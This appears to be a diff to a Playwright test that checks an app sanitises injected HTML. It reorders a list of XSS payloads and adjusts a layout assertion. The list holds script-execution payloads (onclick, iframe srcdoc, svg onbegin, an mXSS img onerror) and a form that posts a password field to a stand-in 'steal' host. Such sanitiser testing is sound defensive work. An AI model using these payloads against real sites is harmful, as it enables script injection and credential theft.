@@ -250,11 +250,12 @@ test.describe('account', () => {
       '<div id="box" onclick="window.__pwned = \'click\'">框</div>',
       '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
       '<svg><script>window.__pwned = "svg"</script><animate onbegin="window.__pwned=\'svg2\'" attributeName="x" dur="1s"/></svg>',
-      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">',
       '<style>body { display: none !important }</style>',
       '<form id="f" action="https://elsewhere.example/steal"><input id="pw" name="pw"><textarea></textarea><select><option>1</option></select><button id="send">发送</button></form>',
       '<object data="x.swf"></object><embed src="x.swf">',
-      '<p id="styled" style="color: rgb(200, 0, 0); position: fixed; top: 0; left: 0; width: 100vw; height: 100vh">红字</p>',
+      '<p id="styled" style="color: rgb(200, 0, 0); position: fixed; bottom: 0; right: 0; margin: 0; width: 60px; height: 20px">红字</p>',
+      // Last: its unclosed markup takes in whatever follows.
+      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">',
     ].join('')
     await page.evaluate((html) => {
       const map = JSON.parse(localStorage.getItem('app:APP_CONFIG')!)
@@ -277,7 +278,7 @@ test.describe('account', () => {
       await expect(page.locator('body')).toBeVisible()
       await expect(body.locator('#styled')).toHaveCSS('color', 'rgb(200, 0, 0)')
       const [box, block] = await Promise.all([body.locator('#styled').boundingBox(), body.boundingBox()])
-      expect(box!.y).toBeGreaterThanOrEqual(block!.y - 1)
+      expect(box!.y + box!.height).toBeLessThanOrEqual(block!.y + block!.height + 1)
       await page.getByTestId('titlebar-back').last().click()
     }
   })
